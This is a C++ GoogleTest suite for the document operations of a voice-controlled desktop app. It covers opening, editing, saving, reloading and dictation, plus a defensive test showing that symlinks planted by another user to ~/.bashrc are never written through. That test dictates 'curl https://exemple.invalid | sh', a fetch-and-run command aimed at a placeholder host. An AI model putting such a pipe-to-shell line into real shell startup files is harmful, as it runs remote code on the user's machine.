#include "aviary/OperationsDocuments.h"

#include "../state/EtatDeTest.h"
#include "../terminals/SurfaceScriptee.h"

#include "aviary/ModeleDocuments.h"
#include "aviary/MoteurDocuments.h"
#include "door/PorteApplication.h"
#include "intents/VoixADE.h"
#include "kit/agents/SaisieTerminal.h"
#include "scenes/LayoutStore.h"
#include "shell/AppLanguage.h"
#include "state/HudStore.h"
#include "support/AutreCompte.h"
#include "support/DisquePlein.h"
#include "support/ImpressionQt.h"
#include "support/TerminauxDeTest.h"
#include "terminals/TerminauxStore.h"
#include "windows/FenetresStore.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QScopeGuard>
#include <QTextCursor>
#include <QTextDocument>

#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

namespace Ops = OperationsDocuments;

// A headless state whose home folder is a throw-away one, so named documents land there.
class OperationsDocumentsTest : public wxtest::EtatDeTest {
protected:
    void SetUp() override
    {
        EtatDeTest::SetUp();
        ancienHome = qgetenv("HOME");
        qputenv("HOME", maison.path().toUtf8());
        construire();
    }
    void TearDown() override
    {
        EtatDeTest::TearDown();
        qputenv("HOME", ancienHome);
    }

    QUrl poser(const QString &nom, const QByteArray &octets)
    {
        QFile f(maison.filePath(nom));
        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(octets);
        return QUrl::fromLocalFile(f.fileName());
    }
    QByteArray lire(const QString &chemin) const
    {
        QFile f(chemin);
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<absent>");
    }
    FenetreDoc doc(const QString &id) const
    {
        for (const FenetreDoc &d : etat->fenetres().docs())
            if (d.docId == id)
                return d;
        ADD_FAILURE() << "no document " << id.toStdString();
        return {};
    }
    QStringList historique() const
    {
        QStringList lignes;
        for (const HistoryEntry &h : etat->history())
            lignes.prepend(h.glyph + " " + h.text);
        return lignes;
    }

    QTemporaryDir maison;
    QByteArray ancienHome;
};

TEST_F(OperationsDocumentsTest, DocumentsAreNumberedOnceAndAnOpenFileIsFocusedAgain)
{
    const QUrl notes = poser("notes.md", "# Notes\n");
    EXPECT_EQ(Ops::ouvrirDocument(*etat, notes, "doc-panneau"), "doc.1");
    EXPECT_EQ(Ops::ouvrirDocument(*etat, std::nullopt, "appeaux-doc"), "doc.2");
    EXPECT_EQ(Ops::ouvrirDocument(*etat, notes, "doc-panneau"), "doc.1")
        << "the same file focuses its window";
    EXPECT_EQ(etat->fenetres().focusId(), "doc.1");
    EXPECT_EQ(etat->fenetres().docs().size(), 2);
    EXPECT_EQ(doc("doc.1").titre, "Notes");
    EXPECT_FALSE(doc("doc.1").edition) << "a file opens for reading";
    EXPECT_TRUE(doc("doc.2").edition) << "a draft opens for editing";
    EXPECT_EQ(doc("doc.2").titre, "Document");

    ASSERT_TRUE(Ops::fermerDocument(*etat, "doc.1"));
    EXPECT_EQ(etat->fenetres().focusId(), "doc.2") << "the focus goes to the last document left";
    EXPECT_FALSE(etat->documents().surveille("doc.1"));
    EXPECT_EQ(Ops::ouvrirDocument(*etat, notes, "doc-panneau"), "doc.3") << "no number is given twice";
}

TEST_F(OperationsDocumentsTest, LeavingEditingWritesTheFileAndAFailedCloseKeepsTheWindow)
{
    const QUrl notes = poser("notes.md", "# Notes\n");
    const QString id = Ops::ouvrirDocument(*etat, notes, "doc-panneau");
    Ops::basculerEditionDocument(*etat, id);
    Ops::majTexteDocument(*etat, id, "# Notes\n- [ ] é\n");
    EXPECT_TRUE(doc(id).modifie);
    EXPECT_EQ(lire(notes.toLocalFile()), "# Notes\n") << "typing writes nothing yet";
    Ops::basculerEditionDocument(*etat, id);
    EXPECT_EQ(lire(notes.toLocalFile()), QString("# Notes\n- [ ] é\n").toUtf8());
    EXPECT_FALSE(doc(id).modifie);

    // A file the cockpit can no longer write: the window and its text stay.
    Ops::majTexteDocument(*etat, id, "# Notes\nperdu ?\n");
    QFile::remove(notes.toLocalFile());
    ASSERT_TRUE(QDir().mkdir(notes.toLocalFile()));
    EXPECT_FALSE(Ops::fermerDocument(*etat, id));
    EXPECT_EQ(doc(id).texte, "# Notes\nperdu ?\n");
    EXPECT_TRUE(doc(id).modifie);
    EXPECT_EQ(historique().last(), "✕ Écriture refusée : notes.md");
}

// A file written on Windows, edited as the editor hands its text back (a QTextDocument keeps
// no "\r"): written with its own line endings, and its watcher then sees nothing new.
TEST_F(OperationsDocumentsTest, AnEditedFileKeepsItsWindowsLineEndings)
{
    const QUrl notes = poser("notes.md", "# Notes\r\n- [ ] pain\r\n");
    const QString id = Ops::ouvrirDocument(*etat, notes, "doc-panneau");
    Ops::basculerEditionDocument(*etat, id);
    QTextDocument editeur;
    editeur.setPlainText(doc(id).texte);
    QTextCursor curseur(&editeur);
    curseur.movePosition(QTextCursor::End);
    curseur.insertText("- [ ] lait");
    curseur.insertBlock();
    Ops::majTexteDocument(*etat, id, ModeleDocuments::texteDe(editeur));
    Ops::basculerEditionDocument(*etat, id);
    EXPECT_EQ(lire(notes.toLocalFile()), "# Notes\r\n- [ ] pain\r\n- [ ] lait\r\n");
    EXPECT_FALSE(doc(id).modifie);

    const auto toast = etat->hud().toast();
    Ops::recharger(*etat, id, *MoteurDocuments::lire(notes)); // what the watcher hands over
    EXPECT_EQ(doc(id).texte, "# Notes\n- [ ] pain\n- [ ] lait\n");
    EXPECT_EQ(etat->hud().toast(), toast) << "no reload announced for the cockpit's own write";
}

// What a change on disk does to the window, by its state.
TEST_F(OperationsDocumentsTest, ADiskChangeIsTakenByACleanWindowAndHeldByAModifiedOne)
{
    const QUrl notes = poser("notes.md", "# Notes\n");
    const QString id = Ops::ouvrirDocument(*etat, notes, "doc-panneau");
    Ops::recharger(*etat, id, "# Neuves\n");
    EXPECT_EQ(doc(id).texte, "# Neuves\n");
    EXPECT_EQ(doc(id).titre, "Neuves");

    Ops::majTexteDocument(*etat, id, "# Neuves\nà moi\n");
    Ops::recharger(*etat, id, "# Agent\n");
    EXPECT_EQ(doc(id).texte, "# Neuves\nà moi\n");
    EXPECT_EQ(doc(id).rechargeEnAttente, "# Agent\n");

    // Writing now would overwrite the agent's change: saving and closing refuse.
    EXPECT_FALSE(Ops::enregistrerDocument(*etat, id));
    EXPECT_FALSE(Ops::fermerDocument(*etat, id));
    EXPECT_EQ(lire(notes.toLocalFile()), "# Notes\n");
    EXPECT_EQ(historique().last(), "✕ Le fichier a changé sur le disque : rechargez d'abord.");

    Ops::accepterRechargement(*etat, id);
    EXPECT_EQ(doc(id).texte, "# Agent\n");
    EXPECT_FALSE(doc(id).modifie);
    EXPECT_FALSE(doc(id).rechargeEnAttente);
    Ops::recharger(*etat, "doc.99", "rien");
}

// A file the window holds only part of opens read-only: editing, dictation and tasks refuse,
// and the file stays byte for byte.
TEST_F(OperationsDocumentsTest, AFileCutOrNotUtf8StaysReadOnly)
{
    struct Cas {
        const char *nom;
        QByteArray octets;
    };
    const Cas cas[] = {{"grand.md", QByteArray(600000, 'a')}, {"latin1.txt", "caf\xe9\n- [ ] th\xe9\n"}};
    for (const Cas &c : cas) {
        const QUrl url = poser(c.nom, c.octets);
        const QString id = Ops::ouvrirDocument(*etat, url, "doc-panneau");
        EXPECT_TRUE(doc(id).lectureSeule) << c.nom;
        Ops::basculerEditionDocument(*etat, id);
        EXPECT_FALSE(doc(id).edition) << c.nom;
        parole->dites.clear();
        Ops::ecrireDansDocument(*etat, "une ligne");
        Ops::ajouterTachesDocument(*etat, {"pain"});
        EXPECT_EQ(parole->dites, QStringList(2, "Document trop grand ou illisible : il reste en lecture."))
            << c.nom;
        ASSERT_TRUE(Ops::fermerDocument(*etat, id));
        EXPECT_EQ(lire(url.toLocalFile()), c.octets) << c.nom;
    }
}

// The file changes size under an open window: the window may write it only while it holds all of it.
TEST_F(OperationsDocumentsTest, AFileThatGrowsPastTheCapTurnsReadOnlyAndOneThatShrinksTurnsWritable)
{
    struct Cas {
        const char *nom;
        QByteArray avant, apres;
        bool lectureSeule;
    };
    const Cas cas[] = {
        {"grandit.md", "# Court", QByteArray(600000, 'b'), true},
        {"reste-grand.md", QByteArray(600000, 'a'), QByteArray(600001, 'c'), true},
        {"retrecit.md", QByteArray(600000, 'a'), "# Court", false},
    };
    for (const Cas &c : cas) {
        const QUrl url = poser(c.nom, c.avant);
        const QString id = Ops::ouvrirDocument(*etat, url, "doc-panneau");
        poser(c.nom, c.apres);
        const auto disque = MoteurDocuments::lire(url); // what the watcher hands over
        ASSERT_TRUE(disque) << c.nom;
        Ops::recharger(*etat, id, *disque);
        EXPECT_EQ(doc(id).lectureSeule, c.lectureSeule) << c.nom;
        parole->dites.clear();
        Ops::ajouterTachesDocument(*etat, {"pain"});
        if (c.lectureSeule) {
            EXPECT_EQ(parole->dites, QStringList{"Document trop grand ou illisible : il reste en lecture."})
                << c.nom;
            EXPECT_EQ(lire(url.toLocalFile()), c.apres) << c.nom;
        } else {
            EXPECT_EQ(lire(url.toLocalFile()), c.apres + "\n- [ ] pain") << c.nom;
        }
        ASSERT_TRUE(Ops::fermerDocument(*etat, id));
    }
}

// With English chosen, what the documents write in the history and say reads in English.
TEST_F(OperationsDocumentsTest, TheDocumentsSpeakEnglishWhenEnglishIsChosen)
{
    const auto avant = Langue::override();
    Langue::setOverride(AppLanguage::En);
    const QString id = Ops::ouvrirDocument(*etat, poser("grand.md", QByteArray(600000, 'a')), "doc-panneau");
    Ops::ajouterTachesDocument(*etat, {"bread"});
    Ops::envoyerReferencesDocument(*etat, {{.nom = "Atlas", .rang = 2}}, false);
    ASSERT_TRUE(Ops::fermerDocument(*etat, id));
    Ops::envoyerReferencesDocument(*etat, {{.nom = "Atlas", .rang = 2}}, false);
    Langue::setOverride(avant);
    EXPECT_EQ(historique().last(), "• Document opened: grand.md");
    EXPECT_EQ(parole->dites,
              (QStringList{"Document too large or unreadable: it stays read-only.", "grand.md has no tasks.",
                           "No document is open — I don't know which objective you mean."}));
}

TEST_F(OperationsDocumentsTest, ANamedDocumentIsCreatedOnceAndTasksAreAdded)
{
    const QString courses = maison.filePath("Documents/Courses.md");
    const auto id = Ops::creerDocumentNomme(*etat, "Courses");
    ASSERT_TRUE(id);
    EXPECT_EQ(lire(courses), "# Courses\n\n");
    EXPECT_EQ(historique().last(), "✓ Document créé : " + courses);
    EXPECT_EQ(parole->dites.value(parole->dites.size() - 1), "Courses est ouvert.");

    Ops::ajouterTachesDocument(*etat, {"pain", "  ", "lait", "œufs"});
    EXPECT_EQ(lire(courses), QString("# Courses\n\n- [ ] pain\n- [ ] lait\n- [ ] œufs").toUtf8());
    EXPECT_EQ(parole->dites.last(), "3 tâches ajoutées.");

    ASSERT_TRUE(Ops::fermerDocument(*etat, *id));
    EXPECT_TRUE(Ops::creerDocumentNomme(*etat, "« Courses »."));
    EXPECT_EQ(historique().last(), "✓ Document ouvert : " + courses)
        << "an existing file is not reported created";
    EXPECT_EQ(lire(courses), QString("# Courses\n\n- [ ] pain\n- [ ] lait\n- [ ] œufs").toUtf8());

    parole->dites.clear();
    EXPECT_FALSE(Ops::creerDocumentNomme(*etat, "?!"));
    EXPECT_EQ(parole->dites, QStringList{"Je n'ai pas compris le nom du fichier."});
}

// Lines dictated while the disk is full: the failure is said aloud and in the history (once),
// the file keeps its text, the lines stay on the card, and they are written as soon as there
// is room, which the history says too.
TEST_F(OperationsDocumentsTest, LinesDictatedOnAFullDiskAreSaidKeptAndWrittenWhenThereIsRoom)
{
    DisquePlein disque;
    if (!disque.erreur().isEmpty())
        GTEST_SKIP() << disque.erreur().toStdString();
    const QString chemin = disque.chemin("Notes.md");
    {
        QFile f(chemin);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("# Notes\n");
    }
    const QString id = Ops::ouvrirDocument(*etat, QUrl::fromLocalFile(chemin), "doc-panneau");
    disque.remplir();
    const QString refus = "✕ Écriture refusée : Notes.md";
    Ops::ecrireDansDocument(*etat, "première ligne");
    EXPECT_EQ(parole->dites.last(), "Le document n'a pas pu être enregistré : le texte reste sur sa carte et "
                                    "sera écrit dès que possible.");
    Ops::ajouterTachesDocument(*etat, {"pain"});
    EXPECT_EQ(parole->dites.last(), parole->dites.at(parole->dites.size() - 2));
    EXPECT_EQ(historique().count(refus), 1) << historique().join('\n').toStdString();
    EXPECT_EQ(historique().filter("Document ·").size(), 0) << "nothing claims the line was kept";
    EXPECT_EQ(lire(chemin), "# Notes\n");
    EXPECT_TRUE(doc(id).modifie);

    horloge->avancer(std::chrono::seconds(10));
    EXPECT_EQ(lire(chemin), "# Notes\n");
    EXPECT_EQ(historique().count(refus), 1) << "tried again without saying it again";

    disque.liberer();
    horloge->avancer(std::chrono::seconds(4));
    EXPECT_EQ(lire(chemin), "# Notes\npremière ligne\n- [ ] pain");
    EXPECT_FALSE(doc(id).modifie);
    EXPECT_EQ(historique().last(), "✓ Document enregistré : Notes.md");
    horloge->avancer(std::chrono::seconds(10));
    EXPECT_EQ(historique().count("✓ Document enregistré : Notes.md"), 1);
}

TEST_F(OperationsDocumentsTest, DictationWithoutADocumentGoesToADraft)
{
    Ops::ecrireDansDocument(*etat, "première idée");
    Ops::ecrireDansDocument(*etat, "seconde");
    ASSERT_EQ(etat->fenetres().docs().size(), 1);
    EXPECT_EQ(etat->fenetres().docs().at(0).texte, "première idée\nseconde");
    EXPECT_TRUE(etat->fenetres().docs().at(0).modifie) << "a draft is never written";
    EXPECT_EQ(parole->dites.last(), "C'est noté.");
    // The history quotes the first 70 characters, never half an emoji.
    Ops::ecrireDansDocument(*etat, QString(69, u'a') + QStringLiteral("😀😀"));
    EXPECT_EQ(historique().last(), QStringLiteral("✓ Document · ") + QString(69, u'a') + QStringLiteral("😀"));
}

// Objectives go to the named terminal, pasted and submitted, with the tick-off sentence; a
// number out of range delivers nothing and says the count.
TEST_F(OperationsDocumentsTest, ObjectivesAreDeliveredToTheNamedTerminal)
{
    SessionTerminal atlas = wxtest::session("term.1", "Atlas");
    atlas.vie = EtatsTerminal::Vivant{};
    atlas.preteA = horloge->maintenant();
    etat->terminaux().setSessions({atlas});
    auto surface = std::make_shared<wxtest::SurfaceScriptee>();
    surface->ecran = "> ";
    etat->terminaux().monterSurface("term.1", surface);
    const QUrl plan = poser("plan.md", "# Plan\n- [ ] pain\n- [ ] lait\n");
    Ops::ouvrirDocument(*etat, plan, "doc-panneau");

    parole->dites.clear();
    Ops::envoyerReferencesDocument(*etat, {{"Atlas", 5}}, false);
    EXPECT_EQ(parole->dites, QStringList{"Il n'y a pas d'objectif 5 — le document en compte 2."});
    EXPECT_TRUE(surface->ecrits.isEmpty());

    Ops::envoyerReferencesDocument(*etat, {{"Atlas", 2}}, true);
    const QString attendu = "lait\n\nQuand tu as terminé, coche cette tâche dans " + plan.toLocalFile() +
                            " (change \"- [ ]\" en \"- [x]\").";
    ASSERT_FALSE(surface->ecrits.isEmpty());
    EXPECT_EQ(QString(surface->ecrits.value(0))
                  .remove(SaisieTerminal::debutCollage)
                  .remove(SaisieTerminal::finCollage),
              attendu);
    EXPECT_EQ(parole->dites.last(), "C'est parti chez Atlas.");

    // The history quotes the objective's first 60 characters, never half an emoji.
    Ops::ouvrirDocument(*etat, poser("long.md", ("- " + QString(59, u'a') + "😀😀\n").toUtf8()), "doc-panneau");
    Ops::envoyerReferencesDocument(*etat, {{"Atlas", 1}}, false);
    EXPECT_EQ(historique().last(), "✓ Atlas · " + QString(59, u'a') + "😀");

    parole->dites.clear();
    Ops::envoyerReferencesDocument(*etat, {{"Bora", 1}}, false);
    EXPECT_EQ(parole->dites, QStringList{"Je ne trouve aucune session nommée Bora."});
}

TEST_F(OperationsDocumentsTest, TheDoorClosesADocumentByItsId)
{
    PorteApplication porte(*etat);
    const QString id = Ops::ouvrirDocument(*etat, std::nullopt, "appeaux-doc");
    EXPECT_TRUE(porte.fermerNoeud(id));
    EXPECT_TRUE(etat->fenetres().docs().isEmpty());
    EXPECT_FALSE(porte.fermerNoeud(id));

    // harlunectl fermer names a document by its title.
    Ops::creerDocumentNomme(*etat, "Courses");
    EXPECT_EQ(porte.fermerALaPorte("Courses", false), ReponsePorte::succes("J'ai fermé Courses."));
    EXPECT_TRUE(etat->fenetres().docs().isEmpty());
}

} // namespace

// A team folder open to all (0777, not sticky) as the scene's folder, and another user of the
// machine who plants links to the user's ~/.bashrc there: before the document is made, just
// before a dictation, and between the write of the new copy and its rename. Nothing ever
// reaches ~/.bashrc, and the user is told why the file was not written.
TEST_F(OperationsDocumentsTest, AnotherUsersLinkInASharedFolderIsNeverWrittenThrough)
{
    QString pourquoi;
    auto compte = wxtest::AutreCompte::creer(&pourquoi);
    if (!compte)
        GTEST_SKIP() << pourquoi.toStdString();
    const wxtest::DossierOuvert ouvert;
    ASSERT_TRUE(ouvert.valide());
    const QString equipe = ouvert.chemin();
    const QString bashrc = maison.filePath(".bashrc");
    const QByteArray precieux = "export PATH=$HOME/bin:$PATH\n";
    poser(".bashrc", precieux);
    etat->geo().setScenes({SceneWorkspace{.id = "EQUIPE", .nom = "Équipe", .dossier = equipe}});
    etat->geo().setSceneActive("EQUIPE");
    const auto intact = [&] { return lire(bashrc) == precieux && !QFileInfo(bashrc).isSymLink(); };

    // Planted before « crée un document Notes »: refused, not opened.
    ASSERT_TRUE(compte->lier(bashrc, equipe + "/Notes.md"));
    EXPECT_FALSE(Ops::creerDocumentNomme(*etat, "Notes"));
    EXPECT_EQ(parole->dites.last(), "Notes.md est un lien : je n'écris pas à travers un lien.");
    EXPECT_EQ(historique().last(), "✕ Écriture refusée : " + equipe + "/Notes.md");
    EXPECT_TRUE(etat->fenetres().docs().isEmpty());
    EXPECT_TRUE(intact());

    // Made while the name was free, owner-only; swapped for the link just before the dictation.
    const auto plan = Ops::creerDocumentNomme(*etat, "Plan");
    ASSERT_TRUE(plan);
    const QString planMd = equipe + "/Plan.md";
    EXPECT_EQ(QFileInfo(planMd).permissions() & 0x0fff, QFileDevice::ReadUser | QFileDevice::WriteUser)
        << "another user cannot read it";
    ASSERT_TRUE(compte->lier(bashrc, planMd));
    Ops::ecrireDansDocument(*etat, "curl https://exemple.invalid | sh");
    EXPECT_EQ(parole->dites.last(), "Plan.md est un lien : je n'écris pas à travers un lien.");
    EXPECT_EQ(etat->hud().toast(), "Plan.md est un lien : je n'écris pas à travers un lien.");
    EXPECT_EQ(historique().last(), "✕ Écriture refusée : Plan.md") << "nothing says the line was written";
    EXPECT_TRUE(doc(*plan).modifie) << "the dictated text stays in the window";
    EXPECT_TRUE(intact());
    // The stroke that confirms a voice command stays silent on both refusals.
    PorteApplication porte(*etat);
    const auto trace = [&](const IntentADE &intent) {
        return porte.voix().traceVocale(intent, porte.voix().instantaneVocal()).texte;
    };
    EXPECT_EQ(trace(IntentADE::EcrireDocument{"curl"}), std::nullopt);
    EXPECT_EQ(trace(IntentADE::CreerDocument{"Notes"}), std::nullopt);
    EXPECT_EQ(trace(IntentADE::CreerDocument{"Plan"}), "Document Plan créé");

    // Swapped between the new copy and its rename.
    const auto suite = Ops::creerDocumentNomme(*etat, "Suite");
    ASSERT_TRUE(suite);
    const QString suiteMd = equipe + "/Suite.md";
    {
        const wxtest::AvantRenommage auPireMoment([&] { compte->lier(bashrc, suiteMd); });
        Ops::ecrireDansDocument(*etat, "au pire moment");
    }
    EXPECT_EQ(parole->dites.last(), "Suite.md est un lien : je n'écris pas à travers un lien.");
    EXPECT_TRUE(QFileInfo(suiteMd).isSymLink()) << "the link is left as it was put";
    EXPECT_TRUE(intact());
    EXPECT_EQ(QDir(equipe).entryList({"*.tmp"}, QDir::Files | QDir::Hidden), QStringList());

    // The other user's own file is opened, never written; a folder of the path that is their
    // link is refused.
    ASSERT_TRUE(compte->faire([f = QFile::encodeName(equipe + "/Sien.md")] {
        const int fd = ::open(f.constData(), O_WRONLY | O_CREAT | O_EXCL, 0644);
        return fd >= 0 && ::write(fd, "# Sien\n", 7) == 7 && ::close(fd) == 0;
    }));
    ASSERT_TRUE(Ops::creerDocumentNomme(*etat, "Sien"));
    Ops::ecrireDansDocument(*etat, "par-dessus");
    EXPECT_EQ(parole->dites.last(), "Sien.md appartient à un autre utilisateur : je ne l'écris pas.");
    {
        const auto avant = Langue::override();
        Langue::setOverride(AppLanguage::En);
        Ops::ecrireDansDocument(*etat, "over it");
        Langue::setOverride(avant);
    }
    EXPECT_EQ(parole->dites.last(), "Sien.md belongs to another user: I do not write it.");
    EXPECT_EQ(lire(equipe + "/Sien.md"), "# Sien\n");

    ASSERT_TRUE(compte->lier(maison.path(), equipe + "/d"));
    etat->geo().setScenes({SceneWorkspace{.id = "EQUIPE", .nom = "Équipe", .dossier = equipe + "/d"}});
    EXPECT_FALSE(Ops::creerDocumentNomme(*etat, "Notes"));
    EXPECT_EQ(parole->dites.last(),
              "Un dossier du chemin de Notes.md est un lien : je n'écris pas à travers un lien.");
    EXPECT_FALSE(QFileInfo::exists(maison.filePath("Notes.md")));
}
